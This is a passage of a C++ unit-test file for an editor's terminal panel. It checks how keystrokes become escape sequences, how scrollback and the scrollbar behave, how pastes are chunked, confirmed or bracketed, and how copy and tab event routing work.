    // same rows twice.
    p.app.request_visible_terminal_rows();
    EXPECT_TRUE(p.sent_of<EM::RowsRequest>().empty());
}

TEST(TerminalGrid, ThePointersCell) {
    Panel p;
    p.open_tabs(1);
    const render::Rect& r = p.app.layout.terminal_panel;
    TerminalGrid g = terminal_grid_size(r, 8, 17, 1);
    TerminalTab& t = p.tab();
    // The first row starts below the tab strip and the pixels left over from dividing the height
    // into rows.
    float top = r.y + g.strip_height + g.top_leftover;
    // The text begins 14 px from the left edge. Three cells and one pixel further is column 3, and
    // two rows and one pixel down is row 2; the answer gives the row first.
    auto cell = terminal_cell_at(p.app, r.x + 14 + 8 * 3 + 1, top + 17 * 2 + 1);
    EXPECT_EQ(cell, (std::pair<uint16_t, uint16_t>{2, 3}));
    // A history line of a view scrolled back gives no cell.
    t.screen_top = 100;
    // The view's first ten rows now show history, so a point in the top row lies on no cell of the
    // screen.
    t.scroll_back = 10;
    EXPECT_FALSE(terminal_cell_at(p.app, r.x + 20, top + 1));
}

// ---- Keys, pastes and copies.

struct KeyCase {
    const char* name;
    KeyEvent key;
    shell::Modifiers mods;
    // The pty::mode bits that the program has switched on.
    uint32_t modes = 0;
    // Flags of the extended keyboard protocol. Bit 1 makes ambiguous keys arrive as numbered
    // sequences.
    uint8_t keyboard_flags = 0;
    std::optional<std::string> bytes; // none: nothing sent
};

KeyEvent named(NamedKey k) {
    KeyEvent e;
    e.kind = KeyEvent::Kind::Named;
    e.named = k;
    return e;
}
// us is the character the same key has on a US layout, or 0 for none. It lets Ctrl combinations
// work while another alphabet is active.
KeyEvent character(std::string text, char us = 0) {
    KeyEvent e;
    e.kind = KeyEvent::Kind::Character;
    e.text = std::move(text);
    e.us_key = us;
    return e;
}

TEST(TerminalKeys, KeysBecomeTheProgramsBytes) {
    // Alt is given with its side, because the setting decides for each side whether it acts as
    // Meta.
    const shell::Modifiers none, ctrl{.ctrl = true}, ctrl_shift{.shift = true, .ctrl = true},
        shift{.shift = true}, alt{.alt = true, .left_alt = true}, alt_ctrl{.ctrl = true, .alt = true, .left_alt = true},
        right_alt{.alt = true, .right_alt = true};
    // Ctrl keeps the low five bits of a letter: c is 0x63 and becomes 03. Meta puts ESC in front.
    // In sequences the modifier is 1 plus Shift 1, Alt 2 and Ctrl 4, so Ctrl+C is 99;5 and with
    // Shift 99;6. Application mode changes the plain arrow to ESC O A, while an arrow with a
    // modifier keeps the ESC [ form.
    const KeyCase cases[] = {
        {"Ctrl+C", character("c"), ctrl, 0, 0, "\x03"},
        {"Ctrl+Shift+C", character("c"), ctrl_shift, 0, 0, "\x03"},
        {"Ctrl+C disambiguated", character("c"), ctrl, 0, 1, "\x1b[99;5u"},
        {"Ctrl+Shift+C disambiguated", character("c"), ctrl_shift, 0, 1, "\x1b[99;6u"},
        {"Alt+x", character("x"), alt, 0, 0, "\x1bx"},
        {"Alt+Ctrl+x", character("x"), alt_ctrl, 0, 0, "\x1b\x18"},
        {"Ctrl+1", character("1"), ctrl, 0, 0, std::nullopt},
        {"a typed: the commit brings it", character("a"), none, 0, 0, std::nullopt},
        {"Ctrl+Cyrillic es on the C key", character("с", 'c'), ctrl, 0, 0, "\x03"},
        {"Enter in new-line mode", named(NamedKey::Enter), none, pty::mode::NEW_LINE, 0, "\r\n"},
        {"Shift+Enter", named(NamedKey::Enter), shift, 0, 0, "\r"},
        {"Shift+Enter disambiguated", named(NamedKey::Enter), shift, 0, 1, "\x1b[13;2u"},
        {"Escape disambiguated", named(NamedKey::Escape), none, 0, 1, "\x1b[27u"},
        {"Shift+Up", named(NamedKey::ArrowUp), shift, 0, 0, "\x1b[1;2A"},
        {"Shift+Up, application", named(NamedKey::ArrowUp), shift, pty::mode::CURSOR_KEYS, 0, "\x1b[1;2A"},
        {"Up, application", named(NamedKey::ArrowUp), none, pty::mode::CURSOR_KEYS, 0, "\x1bOA"},
        {"Up", named(NamedKey::ArrowUp), none, 0, 0, "\x1b[A"},
        {"F1", named(NamedKey::F1), none, 0, 0, "\x1bOP"},
        {"Ctrl+F5", named(NamedKey::F5), ctrl, 0, 0, "\x1b[15;5~"},
        {"Alt+Backspace", named(NamedKey::Backspace), alt, 0, 0, "\x1b\x7f"},
        {"Alt+Left", named(NamedKey::ArrowLeft), alt, 0, 0, "\x1b"
                                                            "b"},
        {"right Alt is not Meta by default", character("x"), right_alt, 0, 0, std::nullopt},
        {"Shift+PageUp on the alternate screen", named(NamedKey::PageUp), shift, pty::mode::ALTERNATE_SCREEN, 0,
         "\x1b[5;2~"},
    };
    for (const KeyCase& c : cases) {
        SCOPED_TRACE(c.name);
        Panel p;
        p.open_tabs(1);
        p.tab().modes = c.modes;
        p.tab().keyboard_flags = c.keyboard_flags;
        p.app.input_state.modifiers = c.mods;
        p.app.encode_terminal_key(c.key);
        std::vector<EM::Input> inputs = p.sent_of<EM::Input>();
        // Text without Ctrl or Meta is not sent from the key event. It arrives separately as
        // committed text, and sending it here as well would type it twice.
        if (!c.bytes) {
            EXPECT_TRUE(inputs.empty());
            continue;
        }
        ASSERT_EQ(inputs.size(), 1u);
        // Compared as hex, since control bytes would be unreadable in a failure.
        EXPECT_EQ(hex(inputs[0].data), hex(*c.bytes));
    }
}

TEST(TerminalKeys, MetaFollowsTheSetting) {
    const shell::Modifiers left{.alt = true, .left_alt = true}, right{.alt = true, .right_alt = true};
    struct Case {
        config::OptionAsMeta setting;
        bool left_meta, right_meta;
    };
    // The left side alone is the default, which the key table above covers through its Alt cases.
    const Case cases[] = {{config::OptionAsMeta::Right, false, true},
                          {config::OptionAsMeta::Both, true, true},
                          {config::OptionAsMeta::None, false, false}};
    for (const Case& c : cases) {
        Panel p;
        p.open_tabs(1);
        p.app.settings.terminal.option_as_meta = c.setting;
        // Both sides are tried on one tab; reading the sent messages empties the outbox, so each
        // count belongs to one key.
        for (auto [mods, meta] : {std::pair(left, c.left_meta), std::pair(right, c.right_meta)}) {
            p.app.input_state.modifiers = mods;
            p.app.encode_terminal_key(character("x"));
            // As Meta the key is sent at once. Otherwise Alt+x is ordinary text input and the key
            // event sends nothing.
            EXPECT_EQ(p.sent_of<EM::Input>().size(), meta ? 1u : 0u);
        }
    }
}

TEST(TerminalKeys, ShiftPageUpScrollsAndAnExitedTabRestartsOnEnter) {
    Panel p;
    p.open_tabs(1);
    TerminalTab& t = p.tab();
    t.history_start = 0;
    t.screen_top = 100;
    t.grid_rows = 24;
    p.app.input_state.modifiers = {.shift = true};
    p.app.encode_terminal_key(named(NamedKey::PageUp));
    // A page is one line less than the 24 rows, so a line of the old view stays visible for
    // orientation.
    EXPECT_EQ(t.scroll_back, 23u);
    EXPECT_TRUE(p.sent_of<EM::Input>().empty());
    // Typing returns to the bottom.
    p.app.input_state.modifiers = {};
    p.app.encode_terminal_key(named(NamedKey::Enter));
    EXPECT_EQ(t.scroll_back, 0u);
    take_sent(p.app);

    // An ended tab ignores letters and input from elsewhere; Enter is the key that restarts it.
    p.tab().exit_status = 1;
    p.app.encode_terminal_key(character("x"));
    p.app.send_terminal_input("ls\r");
    EXPECT_TRUE(take_sent(p.app).empty());
    p.app.encode_terminal_key(named(NamedKey::Enter));
    ASSERT_EQ(p.app.terminal.tabs.size(), 1u);
    // The tab is replaced in its place, so there is still one, now with the next id.
    EXPECT_EQ(p.tab().id, 2);
    EXPECT_EQ(p.sent_of<EM::Open>().size(), 1u);
}

TEST(TerminalInput, TheScrollbarShowsAndMovesTheView) {
    Panel p;
    p.open_tabs(1);
    TerminalTab& t = p.tab();
    t.history_start = 0;
    t.screen_top = 100;
    uint64_t v = viewport_height(t);
    std::optional<TerminalScrollbar> bar = p.app.terminal_scrollbar_geometry();
    ASSERT_TRUE(bar);
    // The content is the visible height plus the 100 history lines of 17 px, which is 1700 px
    // more. At the bottom the scroll is exactly those 1700 px.
    EXPECT_FLOAT_EQ(bar->content, bar->view.height + 100 * 17.0f);
    EXPECT_FLOAT_EQ(bar->scroll, 100 * 17.0f) << "at the bottom";
    // The thumb at the top of its track: the oldest line.
    p.app.drag_terminal_scrollbar(0);
    EXPECT_EQ(t.scroll_back, 100u);
    // The argument is the thumb's place along its track, from 0 at the top to 1 at the bottom. It
    // runs against scroll_back, which counts lines up from the bottom.
    p.app.drag_terminal_scrollbar(1);
    EXPECT_EQ(t.scroll_back, 0u);
    p.app.drag_terminal_scrollbar(0.5f);
    EXPECT_EQ(t.scroll_back, 50u);
    // Moving the view leaves its height alone.
    EXPECT_EQ(viewport_height(t), v);
}

TEST(TerminalInput, ABigPasteGoesOutInMebibyteChunks) {
    Panel p;
    p.open_tabs(1);
    // Leaves an update unacknowledged, to see that sending input acknowledges it too.
    p.tab().awaiting_ack = true;
    const size_t rest = 1234;
    // Three full chunks and a rest, so both a full and a partial last step are covered.
    std::string big(3 * INPUT_CHUNK + rest, 'x');
    p.app.send_terminal_input(big);
    std::vector<EditorMessage> sent = take_sent(p.app);
    // Four inputs and then the acknowledgement.
    ASSERT_EQ(sent.size(), 5u);
    std::vector<uint64_t> sizes, remaining;
    for (size_t i = 0; i < 4; ++i) {
        const auto& in = std::get<EM::Input>(sent[i].value);
        sizes.push_back(in.data.size());
        // Counts the bytes of this paste that are still to come after the chunk. It falls to 0,
        // which marks the last one.
        remaining.push_back(in.remaining);
    }
    EXPECT_EQ(sizes, (std::vector<uint64_t>{INPUT_CHUNK, INPUT_CHUNK, INPUT_CHUNK, rest}));
    EXPECT_EQ(remaining, (std::vector<uint64_t>{2 * INPUT_CHUNK + rest, INPUT_CHUNK + rest, rest, 0}));
    // The update it owed is acknowledged.
    EXPECT_TRUE(std::holds_alternative<EM::FrameShown>(sent[4].value));
}

TEST(TerminalInput, PastingSeveralLinesAsksFirst) {
    struct Case {
        std::string text;
        uint32_t modes;
        std::optional<std::string> asked; // the question's title
        std::string sent;
    };
    // A line break at the very end does not make a second line, so the first text goes out
    // unasked. In the second, the pair of carriage return and line feed counts as one break,
    // giving 3 lines. With bracketed paste the program can tell pasted text from typed keys, so
    // nothing is asked and the text is wrapped in the markers. Breaks are sent as carriage
    // returns, as Enter would be.
    const Case cases[] = {
        {"ls -l\n", 0, std::nullopt, "ls -l\r"},
        {"a\r\nb\nc", 0, "Paste 3 lines into the terminal?", ""},
        {"a\nb", pty::mode::BRACKETED_PASTE, std::nullopt, "\x1b[200~a\rb\x1b[201~"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.text);
        Panel p;
        p.open_tabs(1);
        p.tab().modes = c.modes;
        p.set_clipboard(c.text);
        p.app.confirm_terminal_paste();
        ASSERT_EQ(p.app.dialog.has_value(), c.asked.has_value());
        std::vector<EM::Input> inputs = p.sent_of<EM::Input>();
        if (c.asked) {
            EXPECT_EQ(p.app.dialog->title, *c.asked);
            EXPECT_TRUE(inputs.empty());
            // Answer 0 is the one that pastes; until then nothing has been sent.
            p.app.answer_dialog(0);
            inputs = p.sent_of<EM::Input>();
            ASSERT_EQ(inputs.size(), 1u);
            EXPECT_EQ(hex(inputs[0].data), hex("a\rb\rc"));
            continue;
        }
        ASSERT_EQ(inputs.size(), 1u);
        EXPECT_EQ(hex(inputs[0].data), hex(c.sent));
    }
}

TEST(TerminalInput, CopyAndSelectAllTakeTheScreensText) {
    Panel p;
    p.open_tabs(1);
    TerminalTab& t = p.tab();
    t.rows[0].text = "$ ls";
    // The spaces at the end are padding to the copy, which removes them. The blank rows below add
    // no empty lines either.
    t.rows[1].text = "src/main.c:12   ";
    p.app.terminal_select_all();
    // The rows selected are on the screen and so already held, which is why the clipboard is
    // filled without asking the helper.
    p.app.copy_terminal_selection();
    EXPECT_EQ(p.clipboard(), "$ ls\nsrc/main.c:12");
    EXPECT_EQ(p.app.notices.info.text, "Selection copied");
    p.app.clear_terminal();
    std::vector<EM::Clear> clears = p.sent_of<EM::Clear>();
    ASSERT_EQ(clears.size(), 1u);
}

TEST(TerminalInput, EventsReachTheirTab) {
    Panel p;
    p.open_tabs(2);
    // The event carries the id of the terminal it was meant for, so text on its way does not end
    // up in a tab activated since. Here the active one is id 2.
    UserEvent typed(UserEvent::TerminalInput{"echo", 1});
    p.app.handle_user_event(typed); // tab 1 is not active: dropped
    EXPECT_TRUE(p.sent_of<EM::Input>().empty());
    UserEvent typed2(UserEvent::TerminalInput{"echo", 2});
    p.app.handle_user_event(typed2);
    EXPECT_EQ(p.sent_of<EM::Input>().size(), 1u);
    // The number is an id here as well, not an index: id 1 is the first tab, and the tab with id 2
    // remains.
    UserEvent close(UserEvent::CloseTerminalTab{1});
    p.app.handle_user_event(close);
    ASSERT_EQ(p.app.terminal.tabs.size(), 1u);
    EXPECT_EQ(p.tab().id, 2);
}

} // namespace
} // namespace zand::app
